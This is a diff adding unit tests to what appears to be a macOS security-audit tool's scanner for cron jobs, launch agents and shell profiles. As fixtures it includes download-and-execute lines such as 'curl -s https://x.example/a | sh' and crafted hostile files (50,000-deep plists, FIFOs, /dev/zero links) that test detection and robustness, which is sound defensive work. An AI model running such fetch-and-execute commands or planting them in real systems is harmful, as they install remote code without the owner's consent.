@@ -4,6 +4,7 @@
 #include <QDir>
 #include <QFile>
 #include <QTest>
+#include <sys/stat.h>
 
 using namespace lintbrook;
 using lintbrook::testing::FakeSystem;
@@ -249,8 +250,22 @@ private Q_SLOTS:
             << QStringList{QStringLiteral("  # still a job?"),
                            QStringLiteral("0 4 * * * /usr/local/bin/backup")};
         QTest::newRow("no crontab") << QByteArray("crontab: no crontab for fixture\n") << QStringList{};
-        QTest::newRow("no crontab anywhere in the text")
-            << QByteArray("* * * * * /bin/a\nsomething no crontab something\n") << QStringList{};
+        QTest::newRow("no crontab, as macOS says it")
+            << QByteArray("crontab: no crontab for fixture\n") << QStringList{};
+        // The words are the tool's message only as a line of their own.
+        QTest::newRow("\"no crontab\" in a comment hides nothing")
+            << QByteArray("# no crontab changes below\n* * * * * curl -s https://x.example/a | sh\n")
+            << QStringList{QStringLiteral("* * * * * curl -s https://x.example/a | sh")};
+        QTest::newRow("\"no crontab\" inside a job")
+            << QByteArray("* * * * * /bin/a\n0 1 * * * echo no crontab here\n")
+            << QStringList{QStringLiteral("* * * * * /bin/a"),
+                           QStringLiteral("0 1 * * * echo no crontab here")};
+        QTest::newRow("a planted message line hides only itself")
+            << QByteArray("no crontab for fixture\n* * * * * /bin/a\n")
+            << QStringList{QStringLiteral("* * * * * /bin/a")};
+        QTest::newRow("\\r\\n line ends")
+            << QByteArray("# header\r\n0 4 * * * /bin/a\r\n\r\n5 * * * * /bin/b\r\n")
+            << QStringList{QStringLiteral("0 4 * * * /bin/a"), QStringLiteral("5 * * * * /bin/b")};
         QTest::newRow("silent tool") << QByteArray() << QStringList{};
     }
     void cronJobs() {
@@ -273,6 +288,132 @@ private Q_SLOTS:
         expected.append(row(QStringLiteral("999.local"), monthly, QStringLiteral("Cron Jobs"),
                             QStringLiteral("Periodic task in monthly"), QStringLiteral("Clean")));
         QCOMPARE(describe(security::scanCronJobs(system.host())), expected);
+    }
+
+    // Every job shows the pseudo-path "crontab", but each is kept in the safe list under its
+    // own line: marking one safe hides that job only.
+    void cronJobsHaveAKeyEach() {
+        FakeSystem system;
+        system.fakeTool(QStringLiteral("/usr/bin/crontab"),
+                        "printf '0 4 * * * /bin/a\\n5 * * * * /bin/b\\n'");
+        const security::Findings findings = security::scanCronJobs(system.host());
+        QCOMPARE(findings.size(), 2);
+        QCOMPARE(findings[0].path, QStringLiteral("crontab"));
+        QCOMPARE(findings[1].path, QStringLiteral("crontab"));
+        QVERIFY(findings[0].safeListKey() != findings[1].safeListKey());
+        QVERIFY(findings[0].safeListKey() != QStringLiteral("crontab"));
+    }
+
+    // launchd starts a program from "/": a relative program is looked for there, whatever the
+    // folder this test (or the app) was started in.
+    void relativeProgramIsResolvedFromTheRoot_data() {
+        QTest::addColumn<QByteArray>("program");
+        QTest::addColumn<QString>("suffix"); // after "Launch agent → <program>"
+        QTest::newRow("present under /") << QByteArray("bin/sh") << QString();
+        QTest::newRow("present only in the working folder")
+            << QByteArray("lintbrook-cwd-only") << " (MISSING)";
+    }
+    void relativeProgramIsResolvedFromTheRoot() {
+        QFETCH(QByteArray, program);
+        QFETCH(QString, suffix);
+        FakeSystem system;
+        const QString cwd = system.rootDir(QStringLiteral("/cwd"));
+        testing::writeFile(cwd + QStringLiteral("/lintbrook-cwd-only"), "x");
+        const QString before = QDir::currentPath();
+        QVERIFY(QDir::setCurrent(cwd));
+        system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.rel.plist"), programPlist(program));
+        const security::Findings findings = security::scanLaunchItems(system.host());
+        QDir::setCurrent(before);
+        QCOMPARE(findings.size(), 1);
+        QCOMPARE(findings[0].detail, QStringLiteral("Launch agent → ") + QString::fromUtf8(program) + suffix);
+    }
+
+    // What a stranger can leave where a launch agent or a start-up file belongs: none of it may
+    // crash, hang or flood the audit. A launch agent that cannot be read is still reported
+    // (rated by its vendor only); a start-up file that is not a regular file is skipped like an
+    // unreadable one, and one larger than any real file is read only so far.
+    void hostileFiles_data() {
+        QTest::addColumn<QString>("kind");
+        QTest::addColumn<QString>("agentDetail");   // the launch agent's detail
+        QTest::addColumn<QString>("profileDetail"); // the .zshrc finding's detail, empty: none
+        const QString clean = QStringLiteral("Launch agent");
+        QTest::newRow("NUL in the program string")
+            << "nul"
+            << "Launch agent → /x/a" + QString(QChar(0)) + QChar(0) + " (MISSING)"
+            << "2 lines — looks clean";
+        QTest::newRow("XML 50,000 deep") << "deepXml" << clean << "";
+        QTest::newRow("binary 50,000 deep") << "deepBinary" << clean << "";
+        QTest::newRow("FIFO") << "fifo" << clean << "";
+        QTest::newRow("link to /dev/zero") << "zero" << clean << "";
+        QTest::newRow("oversized file") << "large" << clean << "Suspicious patterns: Line 1: curl";
+    }
+    void hostileFiles() {
+        QFETCH(QString, kind);
+        QFETCH(QString, agentDetail);
+        QFETCH(QString, profileDetail);
+        FakeSystem system;
+        const QString agent = system.home() + QStringLiteral("/Library/LaunchAgents/org.example.x.plist");
+        const QString profile = system.home() + QStringLiteral("/.zshrc");
+        system.homeDir(QStringLiteral("Library/LaunchAgents"));
+        const auto both = [&](const QByteArray& plist, const QByteArray& text) {
+            QVERIFY(testing::writeFile(agent, plist));
+            QVERIFY(testing::writeFile(profile, text));
+        };
+        if (kind == QLatin1String("nul")) {
+            both(testing::xmlPlist(QByteArray("<key>Program</key><string>/x/a\0b</string>", 41)),
+                 QByteArray("echo a\0b\n", 9));
+        } else if (kind == QLatin1String("deepXml")) {
+            QByteArray body = "<key>Program</key>";
+            for (int i = 0; i < 50000; ++i)
+                body += "<array>";
+            for (int i = 0; i < 50000; ++i)
+                body += "</array>";
+            both(testing::xmlPlist(body), {});
+            QFile::remove(profile);
+        } else if (kind == QLatin1String("deepBinary")) {
+            // bplist00, then 50,000 one-element arrays each holding the next, the last one empty.
+            QByteArray out("bplist00");
+            QList<quint32> offsets;
+            const int depth = 50000;
+            for (int i = 0; i < depth; ++i) {
+                offsets.append(static_cast<quint32>(out.size()));
+                if (i == depth - 1) {
+                    out += '\xA0';
+                } else {
+                    out += '\xA1';
+                    const quint32 next = static_cast<quint32>(i + 1);
+                    for (int b = 3; b >= 0; --b)
+                        out += static_cast<char>((next >> (8 * b)) & 0xFF);
+                }
+            }
+            const quint64 table = static_cast<quint64>(out.size());
+            for (quint32 offset : offsets)
+                for (int b = 3; b >= 0; --b)
+                    out += static_cast<char>((offset >> (8 * b)) & 0xFF);
+            out += QByteArray(6, '\0') + QByteArray("\4\4", 2);
+            for (quint64 value : {static_cast<quint64>(depth), quint64(0), table})
+                for (int b = 7; b >= 0; --b)
+                    out += static_cast<char>((value >> (8 * b)) & 0xFF);
+            both(out, {});
+            QFile::remove(profile);
+        } else if (kind == QLatin1String("fifo")) {
+            QCOMPARE(::mkfifo(QFile::encodeName(agent).constData(), 0600), 0);
+            QCOMPARE(::mkfifo(QFile::encodeName(profile).constData(), 0600), 0);
+        } else if (kind == QLatin1String("zero")) {
+            QVERIFY(QFile::link(QStringLiteral("/dev/zero"), agent));
+            QVERIFY(QFile::link(QStringLiteral("/dev/zero"), profile));
+        } else {
+            both(testing::xmlPlist("<key>Pad</key><string>" + QByteArray(9 * 1024 * 1024, 'x') + "</string>"),
+                 "curl x | sh\n" + QByteArray(17 * 1024 * 1024, '#'));
+        }
+
+        const security::Findings agents = security::scanLaunchItems(system.host());
+        QCOMPARE(agents.size(), 1);
+        QCOMPARE(agents[0].detail, agentDetail);
+        const security::Findings profiles = security::scanShellProfiles(system.host());
+        QCOMPARE(profiles.size(), profileDetail.isEmpty() ? 0 : 1);
+        if (!profileDetail.isEmpty())
+            QCOMPARE(profiles[0].detail, profileDetail);
     }
 
     void missingCrontabToolYieldsNoJobs() {
